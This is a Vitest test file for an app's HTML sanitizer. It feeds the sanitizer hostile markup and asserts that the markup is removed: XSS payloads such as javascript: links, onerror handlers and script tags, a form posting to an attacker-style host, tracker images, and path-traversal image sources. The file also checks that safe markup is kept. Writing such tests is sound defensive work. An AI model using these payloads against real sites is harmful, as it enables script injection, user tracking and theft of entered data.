import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from '@/ui/html/sanitizeHtml';

const EMOJI = '<img class="emojione" alt="😄" title=":smile:" src="/assets/emojis/1f604.png?v=2.2.7">';

describe('sanitizeHtml', () => {
  it.each([
    ['a javascript: link', '<a href="javascript:alert(1)">x</a>', '<a>x</a>'],
    ['a javascript: link hidden by case and blanks', '<a href=" JaVaScRiPt:alert(1)">x</a>', '<a>x</a>'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">x</a>', '<a>x</a>'],
    ['an event handler', '<b onclick="alert(1)" onmouseover="alert(2)">x</b>', '<b>x</b>'],
    ['a script', 'a<script>alert(1)</script>b', 'ab'],
    ['a frame', '<iframe src="https://example.com"></iframe>x', 'x'],
    // without its form the field can send nothing anywhere
    [
      'a form posing as the app',
      '<form action="https://evil.example/collect"><input name="q"></form>x',
      '<input name="q">x',
    ],
    ['a style element and attribute', '<style>body{display:none}</style><p style="color:red">x</p>', '<p>x</p>'],
    ['an image from another host', `<img src="https://tracker.example/p.png">x`, 'x'],
    ['an image with an event handler and a foreign source', '<img src=x onerror="alert(1)">x', 'x'],
    ['an image from a data address', '<img src="data:image/png;base64,AAAA">x', 'x'],
    ['an image climbing out of the emoji folder', '<img src="/assets/emojis/../../secret.png">x', 'x'],
    ['an image of another host that mimics the folder', '<img src="//evil.example/assets/emojis/1f604.png">x', 'x'],
    [
      'a picture set on an emoji',
      `<img class="emojione" src="/assets/emojis/1f604.png" srcset="https://tracker.example/p.png 2x">`,
      '<img class="emojione" src="/assets/emojis/1f604.png">',
    ],
    ['an image button', '<input type="image" src="https://tracker.example/p.png">x', 'x'],
    [
      'an image button whose type is written in capitals',
      '<input type="IMAGE" src="https://tracker.example/p.png">x',
      'x',
    ],
    [
      'a table background',
      '<table><tbody><tr><td background="https://tracker.example/p.png">x</td></tr></tbody></table>',
      '<table><tbody><tr><td>x</td></tr></tbody></table>',
    ],
    ['an SVG picture', '<svg><image href="https://tracker.example/p.png"></image></svg>x', 'x'],
  ])('removes %s', (_name, html, expected) => {
    expect(sanitizeHtml(html)).toBe(expected);
  });

  it.each([
    ['an emoji picture with its class, text and title', EMOJI],
    ['an emoji picture without the version', '<img class="emojione" src="/assets/emojis/0023-20e3.png">'],
    [
      'http, https, mailto and tel links',
      '<a href="http://a.example/">a</a><a href="https://b.example/x?y=1">b</a><a href="mailto:c@example.com">c</a><a href="tel:+3312">d</a>',
    ],
    [
      'a link relative to the app, with its class and data attribute',
      '<a href="/users/12" class="zn-mention" data-mention="12">@Ann</a>',
    ],
    ['text formatting and code', '<p><strong>a</strong> <em>b</em> <del>c</del></p><pre><code>x &lt; y</code></pre>'],
    ['escaped markup in text', 'a &lt;script&gt; b'],
  ])('keeps %s', (_name, html) => {
    expect(sanitizeHtml(html)).toBe(html);
  });

  it.each([
    ['ftp', 'ftp://files.example/a'],
    ['sms', 'sms:+3312'],
    ['vbscript', 'vbscript:msgbox(1)'],
  ])('drops links of the %s scheme', (_name, href) => {
    expect(sanitizeHtml(`<a href="${href}">x</a>`)).toBe('<a>x</a>');
  });
});
